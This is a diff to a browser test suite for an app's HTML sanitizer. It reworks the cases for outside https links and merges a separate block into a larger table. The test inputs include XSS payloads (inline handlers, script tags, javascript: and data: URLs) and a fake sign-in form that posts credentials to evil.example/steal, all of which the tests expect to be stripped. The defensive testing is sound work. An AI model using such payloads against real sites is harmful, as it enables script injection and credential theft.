@@ -77,6 +77,10 @@ describe('markup filters in the browser', () => {
     ['drops scripts and handlers', '<b onclick="steal()">Promo</b><script>alert(1)</script>', '<b>Promo</b>'],
     ['drops an image error handler', '<img src="x.png" onerror="alert(1)">', '<img src="x.png">'],
     ['drops script addresses', '<a href="javascript:alert(1)">apri</a>', '<a>apri</a>'],
+    ['keeps an https link, to open outside the app', '<a href="https://news.example.com/a">apri</a>', '<a href="https://news.example.com/a" data-qor-outside-link="" target="_blank" rel="noopener noreferrer">apri</a>'],
+    ['takes the address of an http link', '<a href="http://news.example.com/a">apri</a>', '<a>apri</a>'],
+    ['takes a forged mark off a link it makes inert', '<a href="http://news.example.com/a" data-qor-outside-link>apri</a>', '<a>apri</a>'],
+    ['keeps bold text and lists', '<p><b>Chiusura</b></p><ol><li>uno</li></ol><ul><li>due</li></ul>', '<p><b>Chiusura</b></p><ol><li>uno</li></ol><ul><li>due</li></ul>'],
   ])('html %s', async (_case, input, expected) => {
     const inserted = await insert('html', input);
     expect(inserted).toEqual({ markup: expected, scripts: 0, handlers: [], cordova: 'undefined' });
@@ -87,7 +91,7 @@ describe('markup filters in the browser', () => {
     ['keeps harmless markup', '<p>Nuovo <b>colore</b><br>in salone</p>', '<p>Nuovo <b>colore</b><br>in salone</p>'],
     ['drops a sign-in form and its fields', '<form action="https://evil.example/steal"><p>Accedi</p><input name="u"><input type="password" name="p"><button>Entra</button></form>', '<p>Accedi</p>Entra'],
     ['drops every kind of field', '<select><option>a</option></select><textarea>t</textarea><label>l</label>', 'atl'],
-    ['keeps an https link without a target, for the app to open', '<a href="https://salon.example/promo" target="_blank">promo</a>', '<a href="https://salon.example/promo" rel="noopener noreferrer">promo</a>'],
+    ['keeps an https link, its own target replaced, to open outside the app', '<a href="https://salon.example/promo" target="frame-of-the-app">promo</a>', '<a href="https://salon.example/promo" data-qor-outside-link="" target="_blank" rel="noopener noreferrer">promo</a>'],
     ['drops a plain http link', '<a href="http://salon.example/promo">promo</a>', '<a>promo</a>'],
     ['drops a link to the app\'s own pages', '<a href="#/login">accedi</a>', '<a>accedi</a>'],
     ['drops script and data addresses', '<a href="javascript:alert(1)">x</a><a href="data:text/html,x">y</a>', '<a>x</a><a>y</a>'],
@@ -100,16 +104,6 @@ describe('markup filters in the browser', () => {
   ])('html of server markup %s', async (_case, input, expected) => {
     const inserted = await insert('html', input, 'server');
     expect(inserted).toEqual({ markup: expected, scripts: 0, handlers: [], cordova: 'undefined' });
-  });
-
-  it.each([
-    ['keeps an https link, to open outside the app', '<a href="https://news.example.com/a">apri</a>', '<a href="https://news.example.com/a" data-qor-outside-link="" target="_blank" rel="noopener noreferrer">apri</a>'],
-    ['takes the address of an http link', '<a href="http://news.example.com/a">apri</a>', '<a>apri</a>'],
-    ['takes a forged mark off a link it makes inert', '<a href="http://news.example.com/a" data-qor-outside-link>apri</a>', '<a>apri</a>'],
-    ['keeps bold text and lists', '<p><b>Chiusura</b></p><ol><li>uno</li></ol><ul><li>due</li></ul>', '<p><b>Chiusura</b></p><ol><li>uno</li></ol><ul><li>due</li></ul>'],
-  ])('html %s', async (_case, input, expected) => {
-    const inserted = await insert('html', input);
-    expect(inserted).toEqual({ markup: expected, scripts: 0, handlers: [] });
   });
 
   it('runs nothing of hostile markup once it is in the page', async () => {
